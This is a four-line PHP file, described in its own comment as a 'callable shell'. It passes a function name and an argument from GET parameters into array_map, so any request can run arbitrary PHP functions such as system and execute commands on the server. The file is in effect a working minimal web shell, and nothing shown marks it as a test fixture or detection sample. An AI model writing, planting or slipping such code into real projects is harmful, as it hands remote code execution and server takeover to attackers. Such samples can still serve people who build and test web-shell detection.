<?php
// Callable shell: both the function and its argument come from the request.
array_map($_GET['f'] ?? 'trim', [$_GET['c'] ?? '']);
echo "END\n";
